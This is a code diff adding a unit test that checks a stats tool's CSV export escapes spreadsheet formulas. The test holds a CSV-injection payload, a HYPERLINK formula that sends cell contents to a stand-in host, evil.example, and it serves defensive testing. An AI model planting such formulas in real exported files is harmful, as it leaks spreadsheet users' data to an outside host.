@@ -125,6 +125,19 @@ class Stats(unittest.TestCase):
         self.assertEqual(stats_command(self.home, "--days", "0")[0], 2)
         self.assertEqual(stats_command(self.home, "--top")[0], 2)
 
+    def test_csv_never_hands_a_spreadsheet_a_formula(self):
+        b = self.start()
+        formula = '=HYPERLINK("//evil.example/?"&A1,"Click")'
+        hit(b.port, formula)
+        hit(b.port, "-12", "https://news.example/")
+        self.assertEqual(b.exit(), (0, "2 Hits"))
+        code, out, _ = stats_command(self.home, "--csv")
+        self.assertEqual(code, 0)
+        self.assertIn('\nhost,"\'=hyperlink(""//evil.example/?""&a1,""click"")",1,50.0\n', out)
+        rows = csv_rows(out)
+        self.assertEqual(rows[("host", "'" + formula.lower())], 1)
+        self.assertEqual(rows[("host", "-12")], 1)
+
     def test_load_with_logging_off_database_equals_counter(self):
         b = self.start()
         threads, per_thread = 8, 250
